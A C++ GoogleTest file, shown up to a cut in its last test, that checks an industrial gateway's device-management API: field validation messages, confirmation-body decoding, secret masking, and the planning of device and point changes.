// The write API's field rules, the danger-confirmation body, and the planning of device and point
// changes: every refusal with its field, reason and allowed text, and the mended faults.
#include <gtest/gtest.h>

#include <functional>
#include <tuple>

#include <nlohmann/json.hpp>

#include "daemon/common/json/reader.hpp"
#include "daemon/common/record/record.hpp"
#include "daemon/config/ids.hpp"
#include "daemon/mgmt/devices/writeapi.hpp"
#include "daemon/mgmt/devices/writeapi_plan.hpp"
#include "daemon/southbound/plan.hpp"

namespace brenvo {
namespace {

using nlohmann::json;
using mgmt::devices::Change;

// "ok" plus the accepted value, or "field | reason | allowed" of the refusal.
std::string refusal_text(const mgmt::Response& r) {
  // The reply has to be a JSON object with string members `error`, `field`, `reason` and
  // `allowed`: they are read by name without a check for presence, and `get<std::string>` throws
  // on a value of another type.
  const auto body = json::parse(r.body);
  // EXPECT rather than ASSERT, since gtest's ASSERT macros return without a value and so compile
  // only in functions returning void. A wrong status is recorded and the text is still built and
  // compared by the caller.
  EXPECT_EQ(r.status, 400u);
  EXPECT_EQ(body["error"], "validation_failed");
  return fmt::format("{} | {} | {}", body["field"].get<std::string>(), body["reason"].get<std::string>(),
                     body["allowed"].get<std::string>());
}
// Flattens a rule's result into one string, so a table can compare accepted values and refusals
// alike. Callers name T explicitly: a lambda gives no way to deduce T through
// `std::function<std::string(const T&)>`.
template <class T>
std::string outcome(const mgmt::devices::Rule<T>& r, std::function<std::string(const T&)> show) {
  // The value is read only when the result holds one, and the error only when it does not. An
  // accepted 100 with `std::to_string` as the printer gives "ok 100".
  return r ? "ok " + show(*r) : refusal_text(r.error());
}
// For rules that only accept or refuse and hand back no value, hence the bare "ok" with nothing
// after it.
std::string outcome(const mgmt::devices::Rule<void>& r) { return r ? "ok" : refusal_text(r.error()); }
// Prints the three states of an edit: a member not given, one given blank to remove the stored
// value, and one carrying a new value. Telling the first two apart matters, because an update must
// leave an absent member as stored.
template <class T>
std::string show_change(const Change<T>& c) {
  // `value` is printed only once both valueless kinds are ruled out, so a default inside an absent
  // change can never pass for a value the caller sent.
  if (c.kind == Change<T>::Kind::Absent) return "absent";
  if (c.kind == Change<T>::Kind::Cleared) return "cleared";
  return fmt::format("{}", c.value);
}

// A JSON value of a body member; "absent" stands for a member not given (or null).
std::optional<json> v(std::string_view text) {
  // The word absent is not JSON, so it cannot collide with a real input. Quoted text such as
  // `"100"` goes through the parser and arrives as a JSON string, while 100 arrives as a number;
  // the tables rely on that to exercise both forms.
  if (text == "absent") return std::nullopt;
  return json::parse(text);
}

// One table row: the JSON text of the member, handed to `v`, and the exact text `outcome` must
// give. Several tests below declare a local `Case` of another shape, which hides this one inside
// them.
struct Case {
  std::string input;
  std::string expected;
};

// Runs a rule over its table. EXPECT lets the remaining rows run after a mismatch, and the input
// is printed with the failure because the rows have no other name.
void run_table(const std::vector<Case>& cases, const std::function<std::string(const std::string&)>& rule) {
  for (const auto& c : cases) EXPECT_EQ(rule(c.input), c.expected) << c.input;
}

// Sent when the value cannot be read as a whole number at all. A number that reads well but lies
// outside the range gets a shorter text naming only the bound it crossed.
constexpr std::string_view kFreqAllowed = "integer >= 100 (ms); number or string";

// Both bounds are inclusive: 100 and 86400000 pass, 99 and 86400001 do not. An absent member takes
// the default of 1000, but an empty string is refused instead of falling back to it.
TEST(FieldRules, FrequencyMs) {
  // Text is trimmed and may carry a plus sign, so " +100 " is 100. A number written with a
  // fraction or exponent is refused even when it is whole: 1e3 is parsed as a double and echoed as
  // 1000.0. 18446744073709551616 is one past the largest u64, so it too arrives as a double and is
  // echoed in rounded form.
  run_table(
      {
          {"absent", "ok 1000"},
          {"100", "ok 100"},
          {R"("100")", "ok 100"},
          {R"(" +100 ")", "ok 100"},
          {"86400000", "ok 86400000"},
          // Beyond one day the device is in practice never polled again.
          {"86400001", "frequency_ms | 86400001ms is longer than one day (86400000ms) | <= 86400000 (ms, one day)"},
          {"99", "frequency_ms | 99ms is below the minimum collection frequency | >= 100 (ms)"},
          {"100.0", fmt::format("frequency_ms | not a valid u64: 100.0 | {}", kFreqAllowed)},
          {"1e3", fmt::format("frequency_ms | not a valid u64: 1000.0 | {}", kFreqAllowed)},
          {"-5", fmt::format("frequency_ms | not a valid u64: -5 | {}", kFreqAllowed)},
          {"18446744073709551616", fmt::format("frequency_ms | not a valid u64: 1.8446744073709552e19 | {}", kFreqAllowed)},
          {R"("")", fmt::format(R"(frequency_ms | not a valid u64: "" | {})", kFreqAllowed)},
          {R"(" -5")", fmt::format(R"(frequency_ms | not a valid u64: " -5" | {})", kFreqAllowed)},
          {"true", fmt::format("frequency_ms | must be number or string, got true | {}", kFreqAllowed)},
          {"[1]", fmt::format("frequency_ms | must be number or string, got an array | {}", kFreqAllowed)},
      },
      [](const std::string& in) {
        // The printer sees only accepted values, so the default of 1000 for an absent member shows
        // up here as if it had been sent.
        return outcome<std::uint64_t>(mgmt::devices::validate_frequency_ms(v(in)), [](auto x) { return std::to_string(x); });
      });
}

// Both simulation members are three-state: absent keeps what is stored, blank text clears it, and
// a number replaces it. That differs from `frequency_ms`, where absent means a default and blank
// is refused.
TEST(FieldRules, SimDecAndPeriod) {
  // The rows separate two refusals. 4294967295 still fits a u32 and fails on the limit of 6;
  // 4294967296 does not fit and fails as a number. A sign without digits and a negative zero in
  // text are not numbers for this rule either.
  run_table(
      {
          {"absent", "ok absent"},
          {"6", "ok 6"},
          {R"("6")", "ok 6"},
          {R"(" ")", "ok cleared"},
          {"7", "sim_dec | 7 exceeds max 6 | integer 0..=6"},
          {"4294967295", "sim_dec | 4294967295 exceeds max 6 | integer 0..=6"},
          {"4294967296", "sim_dec | not a valid u32: 4294967296 | integer 0..=6"},
          {"-1", "sim_dec | not a valid u32: -1 | integer 0..=6"},
          {"2.5", "sim_dec | not a valid u32: 2.5 | integer 0..=6"},
          {R"("+")", R"(sim_dec | not a valid u32: "+" | integer 0..=6)"},
          {R"("-0")", R"(sim_dec | not a valid u32: "-0" | integer 0..=6)"},
      },
      [](const std::string& in) {
        // `show_change` is instantiated for the rule's own number type; a `Change` of another type
        // would not match the printer's parameter.
        return outcome<Change<std::uint32_t>>(mgmt::devices::validate_sim_dec(v(in)), show_change<std::uint32_t>);
      });
  // Zero is answered with this same text, because "positive" already states the lower bound.
  constexpr std::string_view allowed = "positive integer (ms); number or string";
  // Zero is refused the same way whether sent as a number or as text, while blank text clears the
  // period. A boolean is reported here as an invalid u64, not as a wrong JSON type as
  // `frequency_ms` does, so the two rules' messages are not interchangeable.
  run_table(
      {
          {R"(" 250 ")", "ok 250"},
          {R"("")", "ok cleared"},
          {"0", fmt::format("sim_period_ms | sim_period_ms must be >= 1 | {}", allowed)},
          {R"("0")", fmt::format("sim_period_ms | sim_period_ms must be >= 1 | {}", allowed)},
          {"false", fmt::format("sim_period_ms | not a valid u64: false | {}", allowed)},
      },
      [](const std::string& in) {
        return outcome<Change<std::uint64_t>>(mgmt::devices::validate_sim_period_ms(v(in)), show_change<std::uint64_t>);
      });
}

// Covers the two rules for fractional numbers. The deadband must be finite and not negative, and
// has only two outcomes, a value or none; the simulation bounds may be negative and keep the three
// states of an edit.
TEST(FieldRules, DeadbandAndFiniteNumbers) {
  constexpr std::string_view allowed = "non-negative finite number (engineering units)";
  // Text that parses but is not finite is refused by value: "1e999" overflows to infinity and so
  // gets the same message as "inf". Negative zero is accepted, as it does not compare below zero,
  // and prints as -0. Only text that is no number at all gets the longer allowed text ending in
  // "number or string".
  run_table(
      {
          {"absent", "ok none"},
          {R"("  ")", "ok none"},
          {"0", "ok 0"},
          {"0.0", "ok 0"},
          {R"("-0")", "ok -0"},
          {R"(" 1.5 ")", "ok 1.5"},
          {"-0.001", fmt::format("deadband | invalid deadband -0.001 | {}", allowed)},
          {R"("inf")", fmt::format("deadband | invalid deadband inf | {}", allowed)},
          {R"("1e999")", fmt::format("deadband | invalid deadband inf | {}", allowed)},
          {R"("nan")", fmt::format("deadband | invalid deadband NaN | {}", allowed)},
          {R"("abc")", fmt::format(R"(deadband | not a number: "abc" | {}; number or string)", allowed)},
      },
      [](const std::string& in) {
        // Absent and blank both come back as an empty optional, printed as "none", so a caller of
        // this rule cannot tell whether the member was left out or emptied.
        return outcome<std::optional<double>>(mgmt::devices::validate_deadband(v(in)), [](const auto& d) {
          return d ? fmt::format("{}", *d) : std::string("none");
        });
      });
  // Not-finite values and wrong types share this one text, unlike the deadband, which words the
  // two differently.
  constexpr std::string_view finite = "finite number; number or string";
  // An array is described by its kind ("an array") while a boolean is echoed as sent ("true").
  // Neither is converted: true does not become 1.
  run_table(
      {
          {"absent", "ok absent"},
          {R"(" ")", "ok cleared"},
          {"-3.25", "ok -3.25"},
          {R"(".5")", "ok 0.5"},
          {R"("nan")", fmt::format("sim_min | not finite: NaN | {}", finite)},
          {R"("-infinity")", fmt::format("sim_min | not finite: -inf | {}", finite)},
          {"[1]", fmt::format("sim_min | not a number: an array | {}", finite)},
          {"true", fmt::format("sim_min | not a number: true | {}", finite)},
      },
      [](const std::string& in) {
        // The second argument becomes the field of the refusal, so one rule can serve several
        // members and still name the one that was wrong.
        return outcome<Change<double>>(mgmt::devices::validate_finite_number(v(in), "sim_min"), show_change<double>);
      });
}

// Rules over plain text. Where an allowed text lists choices it contains " | " itself, so the
// expected strings can have more than three parts; they are compared whole and must not be split
// on that separator.
TEST(FieldRules, TextRules) {
  const auto type = [](std::optional<std::string> t) {
    return outcome<std::string>(mgmt::devices::validate_point_type(t), [](const auto& s) { return s; });
  };
  // Leaving the type out and sending it empty both mean physical. Outer blanks are dropped before
  // the comparison, but case counts: "Derived" is refused and quoted as sent.
  EXPECT_EQ(type(std::nullopt), "ok physical");
  EXPECT_EQ(type(""), "ok physical");
  EXPECT_EQ(type(" derived "), "ok derived");
  EXPECT_EQ(type("Derived"), R"(point_type | unknown point type "Derived" | physical | derived)");

  // Protocol names match in lower case only. The refusal lists the accepted names in a fixed
  // order, so adding a protocol to the rule changes the string expected below.
  EXPECT_EQ(outcome(mgmt::devices::validate_protocol("mqtt")), "ok");
  EXPECT_EQ(outcome(mgmt::devices::validate_protocol("MQTT")),
            R"(protocol | unknown protocol "MQTT" | modbus-tcp | modbus-rtu | opcua | s7 | mc | fins | ethernet-ip | ads | http | mqtt)");

  // Digits alone as a Modbus TCP endpoint are taken for a register number put in the wrong member,
  // and the message says where each belongs. The blanks around the input are gone from the quoted
  // text.
  const std::string reg_reason =
      R"(endpoint | endpoint "40001" looks like a register address (e.g. 40001); in V1 the device access endpoint goes in `endpoint` (host:port) and the register goes in `point_id` | device access endpoint (host:port) for `endpoint`; register number for `point_id`)";
  EXPECT_EQ(outcome(mgmt::devices::validate_endpoint("modbus-tcp", "192.168.1.10:502")), "ok");
  EXPECT_EQ(outcome(mgmt::devices::validate_endpoint("modbus-tcp", " 40001 ")), reg_reason);
  // The register check does not apply to opcua, so this rule lets the same digits through. That an
  // opcua endpoint needs its scheme is checked later, when a device or point change is planned.
  EXPECT_EQ(outcome(mgmt::devices::validate_endpoint("opcua", "40001")), "ok");
  // Blank text is refused by this rule on its own. Creating a device with a blank endpoint still
  // succeeds, as the creation test below shows: there it is stored as no endpoint.
  for (const auto* p : {"opcua", "s7", "mqtt"}) {
    EXPECT_EQ(outcome(mgmt::devices::validate_endpoint(p, " \t")),
              "endpoint | endpoint must not be empty | non-empty device access endpoint (host:port, e.g. 127.0.0.1:502)");
  }

  const std::string s7_allowed =
      R"(s7 point_id is a register address accepted by driver::PointAddressParser (e.g. modbus "40001", s7 "DB1.DBX0.0", mc "D100"))";
  // The last argument says whether the point is derived. A physical point on a register protocol
  // needs an id its address parser accepts; a derived one is computed and may be called anything,
  // such as total_flow. The http id is not judged as a register.
  EXPECT_EQ(outcome(mgmt::devices::validate_point_id("s7", "DB1.DBX0.0", false)), "ok");
  EXPECT_EQ(outcome(mgmt::devices::validate_point_id("s7", "", false)),
            "point_id | point_id must not be empty | non-empty point identifier (register number for modbus/s7/mc, e.g. 40001)");
  EXPECT_EQ(outcome(mgmt::devices::validate_point_id("http", "$.a.b", false)), "ok");
  EXPECT_EQ(outcome(mgmt::devices::validate_point_id("modbus-tcp", "total_flow", true)), "ok");
  // Only the start and the end of the message are pinned. The middle is the address parser's own
  // explanation, which can be reworded without breaking this test.
  const auto grammar = outcome(mgmt::devices::validate_point_id("s7", "total_flow", false));
  EXPECT_TRUE(grammar.starts_with("point_id | ProtocolError: invalid point address total_flow: ")) << grammar;
  EXPECT_TRUE(grammar.ends_with(" | " + s7_allowed)) << grammar;

  // The same range as `frequency_ms`, but on an already decoded integer, so there are no text
  // forms here. No value is accepted as it is, without a default being put in its place.
  EXPECT_EQ(outcome(mgmt::devices::validate_poll_interval_ms(std::nullopt)), "ok");
  EXPECT_EQ(outcome(mgmt::devices::validate_poll_interval_ms(100)), "ok");
  EXPECT_EQ(outcome(mgmt::devices::validate_poll_interval_ms(0)),
            "poll_interval_ms | 0ms is below the minimum poll interval | >= 100 (ms)");
  EXPECT_EQ(outcome(mgmt::devices::validate_poll_interval_ms(86400000)), "ok");
  // The value does not fit 32 bits. It must reach the range check whole and be quoted in full; a
  // narrowed copy could wrap to a number within the range.
  EXPECT_EQ(outcome(mgmt::devices::validate_poll_interval_ms(99999999999999)),
            "poll_interval_ms | 99999999999999ms is longer than one day (86400000ms) | <= 86400000 (ms, one day)");
}

// Maps a requested group to what is stored: none for an absent, empty or reserved id, otherwise
// the trimmed id, provided the configuration has that group.
TEST(FieldRules, GroupId) {
  config::GatewayConfig c;
  // The second group differs from the reserved word only by its capital, so the test shows that
  // the reserved word is matched exactly and does not swallow a real group.
  c.device_groups = {{"line-a", "Line A"}, {"Default", "odd"}};
  const auto group = [&](std::optional<std::string> g) {
    return outcome<std::optional<std::string>>(mgmt::devices::validate_group_id(c, g),
                                               [](const auto& id) { return id.value_or("none"); });
  };
  // Both the reserved word and existing ids are trimmed before matching. Case counts in each
  // comparison: "Default" finds the configured group of that name, while "LINE-A" matches nothing.
  EXPECT_EQ(group(std::nullopt), "ok none");
  EXPECT_EQ(group(""), "ok none");
  EXPECT_EQ(group(" default "), "ok none");
  EXPECT_EQ(group(" line-a "), "ok line-a");
  EXPECT_EQ(group("Default"), "ok Default");
  EXPECT_EQ(group("LINE-A"),
            R"(group_id | unknown group "LINE-A" | an existing group id, empty string, or the reserved "default")");
}

// Checks of the `custom` map that apply to one protocol. Each rule is also called with another
// protocol, where settings it would refuse for its own pass untouched.
TEST(FieldRules, ProtocolSettings) {
  using M = mgmt::devices::CustomMap;
  // The refusals below share this whole text and differ only in what they name before it: the
  // policy sent or the member that is not supported.
  const std::string opcua_allowed =
      R"(current build only supports SecurityPolicy::None with anonymous access: leave `security_policy` empty or "none", and omit `username` / `password`)";
  const auto opcua = [](std::optional<M> m) { return outcome(mgmt::devices::validate_opcua_auth("opcua", m)); };
  EXPECT_EQ(opcua(std::nullopt), "ok");
  EXPECT_EQ(opcua(M{}), "ok");
  EXPECT_EQ(opcua(M{{"security_policy", "None"}}), "ok");
  EXPECT_EQ(opcua(M{{"security_policy", ""}}), "custom | unsupported OPC UA authentication:  | " + opcua_allowed);
  // A user name counts by being there, even when it is blank, and the refusal names the member,
  // not what it holds.
  EXPECT_EQ(opcua(M{{"username", " "}}), "custom | unsupported OPC UA authentication: username | " + opcua_allowed);
  EXPECT_EQ(opcua(M{{"security_policy", "Basic256Sha256"}}),
            "custom | unsupported OPC UA authentication: Basic256Sha256 | " + opcua_allowed);
  // The opcua rule passes other protocols, so a user name in an s7 device's map is left for that
  // protocol to use or ignore.
  EXPECT_EQ(outcome(mgmt::devices::validate_opcua_auth("s7", M{{"username", "u"}})), "ok");

  // The protocol is passed in capitals on purpose: the refusals below would not come if this rule
  // compared the name case-sensitively.
  const auto http = [](std::optional<M> m) { return outcome(mgmt::devices::validate_http_auth("HTTP", m)); };
  EXPECT_EQ(http(M{}), "ok");
  // A token without an `auth` member is accepted, and so is one beside an explicit "none". It is
  // asking for bearer without a token that is refused.
  EXPECT_EQ(http(M{{"token", "t"}}), "ok");
  EXPECT_EQ(http(M{{"auth", "none"}, {"token", "t"}}), "ok");
  // The scheme is echoed in lower case, and the token is described only as empty or set. The
  // message can therefore explain the refusal without carrying the credential.
  const auto bearer = http(M{{"auth", "Bearer"}});
  EXPECT_TRUE(bearer.starts_with("custom | unsupported HTTP authentication: bearer (token empty) | set `auth` to")) << bearer;
  const auto digest = http(M{{"auth", "digest"}, {"token", "t"}});
  EXPECT_TRUE(digest.starts_with("custom | unsupported HTTP authentication: digest (token set) | ")) << digest;
  EXPECT_EQ(outcome(mgmt::devices::validate_http_auth("mqtt", M{{"auth", "digest"}})), "ok");
}

// The confirmation body gives up to three texts, each empty when left out. It may be an object,
// where unknown members are ignored, or an array read by position as reason, note, confirm.
TEST(DangerBody, ReadsTheThreeTextsAndRefusesTheRest) {
  const auto read = [](std::string_view body) -> std::string {
    auto r = mgmt::devices::decode_danger_body(body);
    if (!r) return "error " + r.error();
    return fmt::format("{}|{}|{}", r->reason, r->note, r->confirm);
  };
  // `reason`, `note` and `confirm` are printed between bars, so "||" means all three are empty. In
  // the array form a missing third element leaves `confirm` empty, giving "r|n|".
  EXPECT_EQ(read("{}"), "||");
  EXPECT_EQ(read(R"({"reason": "x", "extra": [1, 2]})"), "x||");
  EXPECT_EQ(read(R"(["r", "n"])"), "r|n|");
  EXPECT_EQ(read(R"({"confirm":"yes","note":"n"})"), "|n|yes");
  EXPECT_EQ(read(""), "error EOF while parsing a value at line 1 column 0");
  EXPECT_EQ(read("  \n "), "error EOF while parsing a value at line 2 column 1");
  // Each row breaks one rule: a boolean or null where text belongs, a fourth array element, text
  // after the closing brace, and a bare number in place of an object or array.
  for (std::string_view bad : {R"({"confirm": true})", R"({"reason": null})", R"(["a","b","c","d"])", "{} x", "5"}) {
    EXPECT_FALSE(mgmt::devices::decode_danger_body(bad)) << bad;
  }
  // A repeated member is an error. A plain nlohmann parse would keep the last of the two, and the
  // reason recorded could then differ from the one a reader sees first.
  const auto dup = read(R"({"reason": "a", "reason": "b"})");
  EXPECT_TRUE(dup.starts_with("error duplicate field `reason` at line 1")) << dup;
}

// ---- Planning ----

config::GatewayConfig plant() {
  // The starting configuration of the planning tests: one registered device with two points, and a
  // third point whose device has no entry of its own. It is returned by value, so a test may
  // change its copy freely.
  config::GatewayConfig c;
  config::DeviceConfig plc;
  plc.device_id = "plc-1";
  plc.protocol = "modbus-tcp";
  plc.endpoint = "10.0.0.5:502";
  // A token on a Modbus device lets the update tests check masking. It also gives the
  // stored-secrets test a device whose driver does not send the credential it holds.
  plc.custom = mgmt::devices::CustomMap{{"auth", "bearer"}, {"token", "s3cret"}, {"unit_id", "1"}};
  c.devices.push_back(plc);
  config::PointConfig p;
  // The points carry the device's endpoint as `address` and leave their own `endpoint` unset,
  // which is how a point that follows its device is stored.
  p.device_id = "plc-1";
  p.point_id = "40001";
  p.protocol = "modbus-tcp";
  p.address = "10.0.0.5:502";
  c.points.push_back(p);
  // `push_back` copies, so the same local is changed and pushed again for the next point; whatever
  // is not reassigned carries over from the one before.
  p.point_id = "40002";
  c.points.push_back(p);
  // Known only through its point.
  p.device_id = "orphan";
  p.point_id = "temp";
  p.protocol = "http";
  p.address = "http://10.0.0.9/";
  c.points.push_back(p);
  return c;
}

// Decodes a request body straight into its struct, without the checks that the `read_...`
// functions add. It is meant for bodies that decode; a refusal at that stage is tested through the
// `read_...` functions.
template <class B>
B body_of(std::string_view text) {
  auto decoded = record::decode_json<B>(text);
  // gtest evaluates what is streamed only when the expectation fails, so `error()` is not touched
  // on a decoded value.
  EXPECT_TRUE(decoded) << text << ": " << decoded.error().to_string();
  return *decoded;
}

// Joins the two sides of a refusal: `detail`, the text kept for the record, and the reply body the
// client gets. Searching this one string therefore shows whether a secret leaked into either.
std::string refused(const mgmt::devices::Planned& planned) {
  if (planned) return "committed";
  return planned.error().detail + " => " + planned.error().reply.body;
}

// Creation goes in two steps: `read_device_create` judges the body alone, and `plan_create_device`
// then judges it against the configuration. A failure of the first leaves nothing to hand to the
// second.
TEST(DevicePlans, CreationRefusalsAndRecord) {
  auto read = [](std::string_view text) { return mgmt::devices::read_device_create(text); };
  // Only the first problem is reported. The id is looked at before the protocol, and a blank
  // protocol counts as missing while one in the wrong case counts as invalid.
  EXPECT_EQ(read(R"({"protocol":"modbus-tcp"})").error().detail, "device id is required");
  EXPECT_EQ(read(R"({"id":"a","protocol":" "})").error().detail, "protocol is required for device registration");
  EXPECT_EQ(read(R"({"id":"a","protocol":"Modbus-TCP"})").error().detail, R"(invalid protocol "Modbus-TCP")");
  // Values in `custom` must be strings, so the number 1883 makes the body malformed. The first 20
  // characters are exactly "malformed json body:", which leaves the parser's wording out of the
  // comparison.
  EXPECT_EQ(read(R"({"id":"a","protocol":"mqtt","custom":{"port":1883}})").error().detail.substr(0, 20),
            "malformed json body:");
  // A poll interval below 100 ms never lets the device be polled: refused where it is given.
  const auto zero = read(R"({"id":"a","protocol":"s7","poll_interval_ms":0})");
  // ASSERT stops here if the body was accepted, because the lines below read `error()`, which a
  // successful result does not have.
  ASSERT_FALSE(zero);
  EXPECT_EQ(zero.error().detail, "invalid poll_interval_ms 0");
  // The text is compared byte for byte, and it lists its members in alphabetical order, as
  // nlohmann's default object writes them. The raw string needs the x delimiter because the text
  // itself contains a closing parenthesis followed by a quote, which would end a plain one.
  EXPECT_EQ(zero.error().reply.body,
            R"x({"allowed":">= 100 (ms)","error":"validation_failed","field":"poll_interval_ms","reason":"0ms is below the minimum poll interval"})x");

  const auto current = plant();
  const auto plan = [&](std::string_view text) {
    auto body = read(text);
    EXPECT_TRUE(body) << text;
    return mgmt::devices::plan_create_device(current, *body);
  };
  // An id is taken if a device has it or if some point names it as its device: "orphan" is refused
  // although it has no device entry.
  EXPECT_EQ(refused(plan(R"({"id":"plc-1","protocol":"s7"})")),
            R"(duplicate device id "plc-1" => {"allowed":"unique device id","error":"validation_failed","field":"id","reason":"device \"plc-1\" already exists"})");
  EXPECT_EQ(refused(plan(R"({"id":"orphan","protocol":"s7"})")).substr(0, 26), R"(duplicate device id "orpha)");
  // The detail quotes the group as sent, with its leading blank, so the record shows the request
  // and not the trimmed form that was looked up.
  EXPECT_EQ(refused(plan(R"({"id":"a","protocol":"s7","group_id":" nope"})")).substr(0, 26), R"(invalid group_id " nope" =)");
  EXPECT_EQ(refused(plan(R"({"id":"a","protocol":"modbus-tcp","endpoint":"40001"})")).substr(0, 26),
            R"(invalid endpoint "40001" =)");
  EXPECT_EQ(refused(plan(R"({"id":"a","protocol":"http","custom":{"auth":"bearer"}})")).substr(0, 30),
            "unsupported http auth in custo");

  // A member the create does not take would be skipped: the device made would not be the one asked for.
  const auto unknown = read(R"({"id":"a","protocol":"s7","color":"red","Enabled":false})");
  ASSERT_FALSE(unknown);
  EXPECT_EQ(unknown.error().detail, R"(create body names members this route does not take: "color", "Enabled")");
  EXPECT_EQ(unknown.error().reply.status, 400u);

  // Id and protocol are trimmed before they are stored. A blank name falls back to the id, a blank
  // endpoint becomes none, and a null `enabled` means the default, which is on.
  auto made = plan(R"({"id":" pump-1 ","protocol":" s7 ","name":"  ","endpoint":"  ","enabled":null})");
  ASSERT_TRUE(made);
  EXPECT_EQ(made->summary, R"(create device "pump-1" (protocol=s7))");
  // This reference points into the plan's own configuration and is valid only while `made` lives.
  // The new device is expected at the end of the list.
  const auto& d = made->config.devices.back();
  EXPECT_EQ(made->config.devices.size(), 2u);
  // The whole record is compared, so a member the request did not give must be empty; a default
  // stored in its place would make the two unequal.
  EXPECT_EQ(d, (config::DeviceConfig{"pump-1", "pump-1", true, "s7", std::nullopt, std::nullopt, std::nullopt, std::nullopt,
                                         std::nullopt}));
}

// An update changes only the members it gives, but `custom` is replaced as a whole. The one
// exception is a value of "******", which stands for whatever is stored under that key.
TEST(DevicePlans, UpdateAppliesPartsAndKeepsMaskedSecrets) {
  const auto current = plant();
  const auto plan = [&](std::string id, std::string_view text) {
    return mgmt::devices::plan_update_device(current, id, body_of<mgmt::devices::DeviceUpdateBody>(text));
  };
  // An id known neither as a device nor through a point gives a not-found reply, which has
  // `message` where a validation refusal has `field`, `reason` and `allowed`.
  EXPECT_EQ(refused(plan("nope", "{}")),
            R"(unknown device "nope" => {"error":"not_found","message":"device \"nope\" not found"})");
  EXPECT_EQ(refused(plan("plc-1", R"({"poll_interval_ms":99})")).substr(0, 30), "invalid poll_interval_ms 99 =>");

  // The secret the masked view showed as "******" keeps its stored value; a changed one is taken.
  auto masked = plan("plc-1", R"({"custom":{"auth":"bearer","token":"******","header":"******","unit_id":"2"}})");
  ASSERT_TRUE(masked) << refused(masked);
  EXPECT_EQ(*masked->config.devices[0].custom,
            (mgmt::devices::CustomMap{{"auth", "bearer"}, {"token", "s3cret"}, {"unit_id", "2"}}));
  // A map with only a token leaves only a token: `auth` and `unit_id` are gone because they were
  // not sent again.
  auto changed = plan("plc-1", R"({"custom":{"token":"new"}})");
  EXPECT_EQ(*changed->config.devices[0].custom, (mgmt::devices::CustomMap{{"token", "new"}}));

  // The endpoint is trimmed, and a blank name clears the stored one; an update does not fall back
  // to the id as creation does. The reserved group is accepted here too.
  auto moved = plan("plc-1", R"({"endpoint":" 10.0.0.6:502 ","name":" ","group_id":"default"})");
  ASSERT_TRUE(moved);
  EXPECT_EQ(moved->config.devices[0].endpoint, "10.0.0.6:502");
  EXPECT_EQ(moved->config.devices[0].name, std::nullopt);
  // The points of plc-1 get the new address along with the device, and their `endpoint` stays
  // unset so they go on following it. The point of the other device must keep its own address.
  for (const auto& p : moved->config.points) {
    EXPECT_EQ(p.address, p.device_id == "plc-1" ? "10.0.0.6:502" : "http://10.0.0.9/");
    EXPECT_EQ(p.endpoint, std::nullopt);
  }
  // Known only through its points: the endpoint is checked against its first point's protocol,
  // and the update registers it.
  auto registered = plan("orphan", R"(["Oven"])");
  ASSERT_TRUE(registered);
  EXPECT_EQ(registered->config.devices.back().device_id, "orphan");
  EXPECT_EQ(registered->config.devices.back().name, "Oven");
  EXPECT_EQ(refused(plan("plc-1", R"({"endpoint":"40001"})")).substr(0, 18), R"(invalid endpoint ")");
}

// A device is reached at one endpoint: its new endpoint moves every point with it, the one that
// named another as well (stored so by an earlier build), which would otherwise read another
// controller while its view names the device's.
TEST(DevicePlans, EndpointMovesEveryPoint) {
  // Sets up three ways a point can be stored: without an endpoint, naming the device's own, and
  // naming a different one. After the move all three must look the same.
  auto current = plant();
  current.points[1].endpoint = "10.0.0.5:502";
  config::PointConfig own = current.points[0];
  own.point_id = "40003";
  own.endpoint = own.address = "10.0.0.7:502";
  current.points.push_back(own);
  const auto moved = mgmt::devices::plan_update_device(
      current, "plc-1", body_of<mgmt::devices::DeviceUpdateBody>(R"({"endpoint":"10.0.0.6:502"})"));
  ASSERT_TRUE(moved) << refused(moved);
  // Only the id, address and endpoint are gathered, so a failure prints just what the move may
  // change. The points of the other device are left out.
  std::vector<std::tuple<std::string, std::string, std::optional<std::string>>> points;
  for (const auto& p : moved->config.points) {
    if (p.device_id == "plc-1") points.emplace_back(p.point_id, p.address, p.endpoint);
  }
  // An empty endpoint is part of the expectation: writing the new endpoint into the points would
  // pin them there instead of letting them follow the device.
  const decltype(points) expected{{"40001", "10.0.0.6:502", std::nullopt},
                                  {"40002", "10.0.0.6:502", std::nullopt},
                                  {"40003", "10.0.0.6:502", std::nullopt}};
  EXPECT_EQ(points, expected);
}

// A point whose endpoint is not its device's is refused when saved, created or edited, naming
// `endpoint` and the device's endpoint as the views show it (an HTTP query masked); the device's
// own endpoint, masked as shown, or none, follows the device. A device without one takes its
// point's.
TEST(DevicePlans, PointNamingAnotherEndpointIsRefused) {
  // The base configuration gains a device whose endpoint has a secret in its query, to check
  // masking, and one without an endpoint, to check that a point may then bring its own.
  auto current = plant();
  config::DeviceConfig meter;
  meter.device_id = "meter";
  meter.protocol = "http";
  meter.endpoint = "http://10.0.0.8/values?key=s3cret";
  current.devices.push_back(meter);
  config::DeviceConfig loose;
  loose.device_id = "loose";
  loose.protocol = "modbus-tcp";
  current.devices.push_back(loose);
  using mgmt::devices::PointCreateBody;
  using mgmt::devices::PointUpdateBody;
  const auto create = [&](std::string_view text) {
    return mgmt::devices::plan_create_point(current, body_of<PointCreateBody>(text));
  };
  // `planned` is computed while the array is built, against the same `current`. That works because
  // a plan returns a new configuration and leaves the one it was given as it was.
  struct Case {
    std::string what;
    mgmt::devices::Planned planned;
    std::string shown;  // the device's endpoint the refusal names; empty: committed
  };
  // The `address` member counts like `endpoint`, so it cannot be used to reach another controller.
  // The device's own endpoint passes with blanks around it or with its query masked as the views
  // show it, and an empty endpoint on an edit passes as well.
  const Case cases[] = {
      {"created at another", create(R"({"device_id":"plc-1","point_id":"40009","protocol":"modbus-tcp",
                                        "endpoint":"10.0.0.7:502"})"), "10.0.0.5:502"},
      {"created by address", create(R"({"device_id":"plc-1","point_id":"40009","protocol":"modbus-tcp",
                                        "address":"10.0.0.7:502"})"), "10.0.0.5:502"},
      {"edited to another", mgmt::devices::plan_update_point(current, "plc-1", "40002",
                                                            body_of<PointUpdateBody>(R"({"endpoint":"10.0.0.7:502"})")),
       "10.0.0.5:502"},
      {"http query masked", create(R"({"device_id":"meter","point_id":"$.a","protocol":"http",
                                       "endpoint":"http://10.0.0.9/values"})"), "http://10.0.0.8/values?******"},
      {"device's own", create(R"({"device_id":"plc-1","point_id":"40009","protocol":"modbus-tcp",
                                  "endpoint":" 10.0.0.5:502 "})"), ""},
      {"device's own as shown", create(R"({"device_id":"meter","point_id":"$.a","protocol":"http",
                                           "endpoint":"http://10.0.0.8/values?******"})"), ""},
      {"emptied", mgmt::devices::plan_update_point(current, "plc-1", "40002",
